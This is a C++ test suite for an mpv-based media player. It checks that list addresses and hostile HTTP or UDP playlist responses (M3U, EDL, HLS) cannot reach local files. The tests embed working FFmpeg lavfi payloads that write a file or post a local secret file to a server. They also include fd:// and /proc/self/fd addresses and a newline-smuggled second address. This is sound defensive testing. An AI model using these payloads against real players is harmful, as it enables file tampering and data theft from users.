// Addresses from a list, and what a hostile server hands the player, can reach nothing but
// network streams: no filter graph writes or sends a file, no local file is played in their name.
// The payloads are real: given straight to libmpv, each writes its file or posts its bytes.

#include "PlayerFixture.h"

#include "MpvVideoWidget.h"

#include <QDir>
#include <QFile>
#include <QTcpServer>
#include <QTemporaryDir>
#include <QTest>
#include <QTimer>
#include <QUdpSocket>
#include <QUrlQuery>

namespace zentavi::testing {
namespace {

using namespace WMPLib_TLB;

class UntrustedAddressTest : public PlayerFixture {
  protected:
    void SetUp() override {
        PlayerFixture::SetUp();
        ASSERT_TRUE(folder.isValid());
        ASSERT_TRUE(collector.listen(QHostAddress::LocalHost));
        QFile secret(folder.filePath(QStringLiteral("secret")));
        ASSERT_TRUE(secret.open(QIODevice::WriteOnly));
        secret.write("the user's own bytes");
    }

    QString writtenFile() const { return folder.filePath(QStringLiteral("written")); }

    // Writes "x=WRITTEN" into a file.
    QString fileWritingGraph() const {
        return QStringLiteral("av://lavfi:sine=d=0.3,ametadata=mode=add:key=x:value=WRITTEN,"
                              "ametadata=mode=print:file=") +
               writtenFile();
    }
    // Posts a local file's bytes to a server.
    QString fileSendingGraph() const {
        return QStringLiteral("av://lavfi:amovie=%1:f=u8,ametadata=mode=add:key=k:value=v,"
                              "ametadata=mode=print:file='http\\://127.0.0.1\\:%2/leak'")
            .arg(folder.filePath(QStringLiteral("secret")))
            .arg(collector.serverPort());
    }
    QString servedText(const QString &name, const QString &body,
                       const QString &type = QStringLiteral("text/plain")) const {
        QUrlQuery query;
        query.addQueryItem(QStringLiteral("body"), body);
        query.addQueryItem(QStringLiteral("type"), type);
        return station->url(QStringLiteral("/text/") + name + QLatin1Char('?') +
                            query.toString(QUrl::FullyEncoded));
    }

    // Plays the address until the player gives up (or for a while), then some more.
    void playAndSettle(const QString &address) {
        player->setURL(address);
        waitFor([&] { return player->playState() == wmppsReady; }, 25000);
        QTest::qWait(1000);
    }
    void expectNothingReachedOutside() {
        EXPECT_FALSE(QFile::exists(writtenFile()));
        EXPECT_FALSE(collector.hasPendingConnections()) << "the secret was sent";
    }
    // Whoever did the attack, the next good channel plays.
    void expectNextChannelPlays() {
        player->close();
        player->setURL(station->url("/live/after-attack.ts"));
        EXPECT_TRUE(waitForState(wmppsPlaying));
    }

    QTemporaryDir folder;
    QTcpServer collector;
};

TEST_F(UntrustedAddressTest, ListAddressesThatAreNotStreamsNeverReachLibmpv) {
    const QString addresses[] = {
        fileWritingGraph(),
        fileSendingGraph(),
        QStringLiteral("fdclose://0"),
        QStringLiteral("fd://0"),
        QStringLiteral("edl://") + fileWritingGraph(),
        QStringLiteral("/dev/zero"),
        QStringLiteral("/proc/self/fd/0"),
        folder.path(),
        QStringLiteral("relative.ts"),
        station->url("/live/a.ts") + QStringLiteral("\nav://lavfi:sine"),
    };
    for (const QString &address : addresses) {
        SCOPED_TRACE(address.toStdString());
        states.clear();
        player->setURL(address);
        // Refused on the spot, as a stream that cannot be played.
        EXPECT_EQ(player->playState(), wmppsReady);
        EXPECT_EQ(player->videoWidget()->notice(), QStringLiteral("无法播放"));
        EXPECT_EQ(mpvProperty("playlist-count"), QStringLiteral("0"));
    }
    QTest::qWait(1500);
    expectNothingReachedOutside();
    expectNextChannelPlays();
}

TEST_F(UntrustedAddressTest, HlsOpenedDirectlyReachesNoLocalSource) {
    // Named as a playlist: FFmpeg's HLS demuxer opens it by itself, with the load's whitelists.
    const QString media = StreamTestServer::mediaFile(QStringLiteral("live.ts"));
    const QString body =
        QStringLiteral("#EXTM3U\n#EXT-X-VERSION:3\n#EXT-X-TARGETDURATION:2\n"
                       "#EXT-X-MEDIA-SEQUENCE:0\n#EXTINF:2.0,\n%1\n#EXTINF:2.0,\n%2\n"
                       "#EXTINF:2.0,\nfile://%3\n#EXTINF:2.0,\n%3\n#EXT-X-ENDLIST\n")
            .arg(fileWritingGraph(), fileSendingGraph(), media);
    playAndSettle(
        servedText(QStringLiteral("local.m3u8"), body, QStringLiteral("application/x-mpegurl")));
    expectNothingReachedOutside();
    EXPECT_FALSE(sawState(wmppsPlaying));
    expectNextChannelPlays();
}

struct HostileText {
    const char *name;
    const char *type;
    // The served text; %1 the graph that writes a file, %2 the one that sends a file, %3 a media
    // file on this machine.
    const char *body;
};

void PrintTo(const HostileText &param, std::ostream *out) {
    *out << param.name;
}

class HostileServerTest : public UntrustedAddressTest,
                          public ::testing::WithParamInterface<HostileText> {
  protected:
    QString body() const {
        return QString::fromUtf8(GetParam().body)
            .arg(fileWritingGraph(), fileSendingGraph(),
                 StreamTestServer::mediaFile(QStringLiteral("live.ts")));
    }
};

TEST_P(HostileServerTest, OverHttpReachesNoLocalSource) {
    playAndSettle(
        servedText(QString::fromUtf8(GetParam().name), body(), QString::fromUtf8(GetParam().type)));
    expectNothingReachedOutside();
    // Nothing played: the only entries were local sources.
    EXPECT_FALSE(sawState(wmppsPlaying));
    EXPECT_EQ(player->playState(), wmppsReady);
    expectNextChannelPlays();
}

TEST_P(HostileServerTest, OverUdpReachesNoLocalSource) {
    // libmpv trusts text that arrives over udp more than over http: it would follow any entry.
    // The text is sent for a while and then no more, so the read ends when the network timeout
    // runs out and the text is complete.
    QUdpSocket probe;
    ASSERT_TRUE(probe.bind(QHostAddress::LocalHost, 0));
    const quint16 port = probe.localPort();
    probe.close();
    QUdpSocket sender;
    const QByteArray datagram = body().toUtf8();
    QTimer sending;
    QObject::connect(&sending, &QTimer::timeout,
                     [&] { sender.writeDatagram(datagram, QHostAddress::LocalHost, port); });
    sending.start(100);
    QTimer::singleShot(2000, &sending, &QTimer::stop);

    player->setURL(QStringLiteral("udp://127.0.0.1:%1").arg(port));
    waitFor([&] { return player->playState() == wmppsReady || QFile::exists(writtenFile()); },
            30000);
    QTest::qWait(1000);
    expectNothingReachedOutside();
    EXPECT_FALSE(sawState(wmppsPlaying));
    expectNextChannelPlays();
}

INSTANTIATE_TEST_SUITE_P(
    Texts, HostileServerTest,
    ::testing::Values(
        HostileText{"PlaylistNamesGraphs", "audio/x-mpegurl", "#EXTM3U\n%1\n%2\n"},
        HostileText{"PlaylistNamesLocalFile", "audio/x-mpegurl", "#EXTM3U\nfile://%3\n%3\n"},
        HostileText{"EdlNamesGraph", "text/plain", "# mpv EDL v0\n%1\n"},
        HostileText{"HlsSegmentIsLocalFile", "application/vnd.apple.mpegurl",
                    "#EXTM3U\n#EXT-X-VERSION:3\n#EXT-X-TARGETDURATION:2\n#EXT-X-MEDIA-SEQUENCE:0\n"
                    "#EXTINF:2.0,\nfile://%3\n#EXTINF:2.0,\n%3\n#EXT-X-ENDLIST\n"}),
    [](const auto &info) { return std::string(info.param.name); });

} // namespace
} // namespace zentavi::testing
